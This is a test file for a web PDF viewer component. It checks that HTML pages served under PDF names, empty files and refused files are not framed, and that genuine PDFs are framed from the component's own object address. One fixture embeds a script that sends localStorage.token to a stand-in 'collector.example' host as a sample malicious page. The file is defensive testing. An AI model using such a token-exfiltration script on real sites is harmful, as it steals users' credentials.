/*
 * Renders the browser PDF view against a local HTTP server and checks that the file's bytes, not
 * its declared type, decide whether a frame appears. `show` mounts the view for one address and
 * waits for either an error report or a frame; two tables then feed it server files, data URIs and
 * object addresses. The browser globals must be in place before the first render and the server
 * listening before an address is built, so `beforeAll` does both.
 */
import { render, waitFor } from '@testing-library/react-native';
import http from 'http';
import type { AddressInfo } from 'net';
import { runInThisContext } from 'vm';

import { PdfView } from './PdfView.web';

// The browser's own classes: the test set-up puts React Native's in place of them.
const browser = {
  fetch: runInThisContext('fetch') as typeof fetch,
  URL: runInThisContext('URL') as typeof URL,
  Blob: runInThisContext('Blob') as typeof Blob,
};
/**
 * Read while the module loads, before `beforeAll` overwrites the globals, so that `afterAll` can
 * put these same values back.
 */
const jestGlobals = { fetch: globalThis.fetch, URL: globalThis.URL, Blob: globalThis.Blob };

const PDF = '%PDF-1.1\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n';
const PAGE =
  '<html><body><script>fetch("https://collector.example/?t=" + localStorage.token)</script></body></html>';

// what a server may send under a PDF's name
const files: Record<string, { type: string; body: string }> = {
  '/instructions.pdf': { type: 'text/html', body: PAGE },
  '/scan.pdf': { type: 'application/pdf', body: PDF },
  '/mistyped.pdf': { type: 'text/html', body: PDF },
  '/empty.pdf': { type: 'application/pdf', body: '' },
};
let server: http.Server;
let base: string;
beforeAll(async () => {
  Object.assign(globalThis, browser);
  server = http.createServer((req, res) => {
    // `req.url` is the path with its leading slash, which is why the keys of `files` start with
    // one. `/missing.pdf` has no entry and so gets the 404.
    const file = files[req.url ?? ''];
    if (!file) {
      res.writeHead(404).end();
      return;
    }
    res.writeHead(200, { 'content-type': file.type }).end(file.body);
  });
  // Port 0 lets the system pick a free port, so `base` can be built only once listening has begun.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
afterAll(async () => {
  Object.assign(globalThis, jestGlobals);
  await new Promise((resolve) => server.close(resolve));
});

const objectAddress = (text: string, type: string) =>
  browser.URL.createObjectURL(new browser.Blob([text], { type }));
// the frame is a browser element of its own, not a component
const IFRAME = 'iframe' as unknown as React.ComponentType;
/**
 * `btoa` throws on characters above U+00FF; both texts passed here are plain ASCII.
 */
const dataOf = (text: string) => `data:application/pdf;base64,${btoa(text)}`;

async function show(uri: string) {
  const onError = jest.fn();
  const view = render(<PdfView testID="pdf" source={{ uri }} onError={onError} />);
  // Exactly one outcome must hold: 0 means still loading and is polled again, while an error
  // together with a frame gives 2 and times out.
  await waitFor(() =>
    expect(onError.mock.calls.length + view.UNSAFE_queryAllByType(IFRAME).length).toBe(1),
  );
  // After a failure the list is empty, so `frame` and then `src` are undefined.
  const frame = view.UNSAFE_queryAllByType(IFRAME)[0];
  return { onError, src: frame?.props.src as string | undefined, view };
}

// Addresses are functions because the table is evaluated before `beforeAll` sets `base`.
test.each([
  ['a page sent under a PDF name', () => `${base}/instructions.pdf`],
  ['an empty file', () => `${base}/empty.pdf`],
  ['a file the server refuses', () => `${base}/missing.pdf`],
  ['picked content that is a page', () => dataOf(PAGE)],
  ['picked content that is empty', () => 'data:application/pdf;base64,'],
  // as the web loader hands a stored file over: an object address with the server's own type
  ['a loaded page typed as a PDF', () => objectAddress(PAGE, 'application/pdf')],
])('%s is not framed: the viewer fails', async (_, uri) => {
  const { onError, src } = await show(uri());
  expect(src).toBeUndefined();
  expect(onError).toHaveBeenCalledTimes(1);
});

test.each([
  ['a stored PDF', () => `${base}/scan.pdf`],
  ['a stored PDF sent with another type', () => `${base}/mistyped.pdf`],
  ['a picked PDF', () => dataOf(PDF)],
  ['a loaded PDF typed as a page', () => objectAddress(PDF, 'text/html')],
])('%s is framed from our own object address, typed as a PDF', async (_, uri) => {
  const { onError, src, view } = await show(uri());
  expect(onError).not.toHaveBeenCalled();
  expect(src).toMatch(/^blob:/);
  // Reads back what the frame would receive. This has to come before the unmount, which revokes
  // the address.
  const blob = await (await browser.fetch(src!)).blob();
  expect(blob.type).toBe('application/pdf');
  expect(await blob.text()).toBe(PDF);

  view.unmount();
  // the object address goes with the view
  await expect(browser.fetch(src!)).rejects.toThrow();
});
